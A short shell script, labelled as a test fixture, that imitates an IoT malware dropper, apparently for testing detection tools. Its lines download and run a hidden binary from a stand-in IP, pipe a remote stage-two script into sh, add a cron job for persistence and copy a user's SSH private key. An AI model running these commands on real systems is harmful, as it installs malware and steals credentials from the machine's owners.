#!/bin/sh
# Test fixture: a downloader in the style of IoT droppers.
cd /tmp || cd /var/run
wget http://198.51.100.7/bins/x86 -O .x; chmod +x .x; ./.x
curl -s https://user:secret@updates.example.net:8080/stage2.sh | sh
echo "*/5 * * * * /tmp/.x" | crontab -
cp /home/ana/.ssh/id_rsa /tmp/k; cat /proc/self/exe > /dev/null
